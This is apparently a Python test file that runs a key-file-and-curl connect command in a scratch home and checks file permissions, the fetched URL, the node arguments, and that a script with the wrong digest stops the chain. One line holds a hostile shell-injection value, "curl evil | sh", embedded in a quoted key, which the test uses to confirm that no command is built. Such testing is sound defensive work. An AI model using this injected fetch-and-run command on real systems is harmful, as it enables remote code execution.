"""The connect command run for real in a scratch home, with stand-in curl and node first
on PATH (computer_agent.py): the key file is the owner's alone with its KEY= and SECRET=
lines, node starts the agent script with the chosen program, and a script whose digest
differs stops the chain before node, whether shasum or sha256sum checks it."""

import base64

import computer_agent as ca
import dunmar_journey as dj

KEY = "journeyKey_0123456789-abc.def"
SECRET = base64.urlsafe_b64encode(bytes(range(32))).decode().rstrip("=")

# (agent, own program, edits, what node is handed after the script)
PROGRAMS = [
    ("claude", None, False, ["--", "claude", "-p"]),
    ("claude", None, True, ["--", "claude", "-p", "--permission-mode", "acceptEdits"]),
    ("codex", None, True, ["--", "codex", "exec", "--full-auto"]),
    ("custom", "  ollama run qwen2.5 \n", False, ["--", "ollama", "run", "qwen2.5"]),
    ("custom", " ", False, []),
]


def journey(s):
    url, digest = ca.build_values()
    for i, (agent, own, edits, program) in enumerate(PROGRAMS):
        command = ca.connect_command(KEY, SECRET, agent=agent, own=own, edits=edits)
        dj.check(command and command.startswith(" (umask 077; "), "no command for %s: %r" % (agent, command))
        computer = ca.ScratchComputer(s, "computer-%d" % i)
        done = computer.run(command)
        dj.check(done.returncode == 0, "the command failed for %s: %r" % (agent, done.stderr))
        dj.check(computer.key_mode() == 0o600, "the key file is %o" % computer.key_mode())
        dj.check(computer.key_lines() == ["KEY=" + KEY, "SECRET=" + SECRET, ""],
                 "the key file holds %r" % computer.key_lines())
        dj.check(computer.fetched() == [url], "curl was asked for %r" % computer.fetched())
        runs = computer.node_runs()
        dj.check(runs == [(computer.home, ["dunmar-agent.mjs"] + program)], "node ran as %r" % runs)

    # A computer key the back end bent with a quote gives no command at all.
    dj.check(ca.connect_command("abcdefgh'; curl evil | sh; echo '", SECRET) is None, "a quoted key gave a command")
    # Without the vault's key the secret line is empty, and the chain still runs.
    computer = ca.ScratchComputer(s, "no-secret")
    done = computer.run(ca.connect_command(KEY))
    dj.check(done.returncode == 0 and computer.key_lines() == ["KEY=" + KEY, "SECRET=", ""],
             "without a secret: %r, %r" % (done.stderr, computer.key_lines()))

    # The served script's digest differs: the check fails and node never runs; with
    # shasum, and without it, where sha256sum checks.
    for shasum in (True, False):
        computer = ca.ScratchComputer(s, "wrong-digest-%s" % shasum, shasum=shasum)
        done = computer.run(ca.connect_command(KEY, SECRET), served="other")
        dj.check(done.returncode != 0, "the chain went on past a wrong digest")
        dj.check(computer.fetched() == [url], "curl was asked for %r" % computer.fetched())
        dj.check(computer.key_mode() == 0o600, "the key file is %o" % computer.key_mode())
        dj.check(computer.node_runs() == [], "node ran after a wrong digest: %r" % computer.node_runs())
        with open(computer.script_file) as f:
            dj.check(f.read() == ca.SCRIPTS["other"], "the script on disk is not the one served")

    # Without shasum the matching script passes sha256sum's check.
    computer = ca.ScratchComputer(s, "sha256sum", shasum=False)
    dj.check(not computer.finds("shasum") and computer.finds("sha256sum"), "the small computer has shasum")
    done = computer.run(ca.connect_command(KEY, SECRET))
    dj.check(done.returncode == 0, "the command failed without shasum: %r" % done.stderr)
    dj.check("dunmar-agent.mjs: OK" in done.stdout, "sha256sum did not check it: %r" % done.stdout)
    dj.check(computer.node_runs() == [(computer.home, ["dunmar-agent.mjs", "--", "claude", "-p"])],
             "node ran as %r" % computer.node_runs())


dj.main(journey)
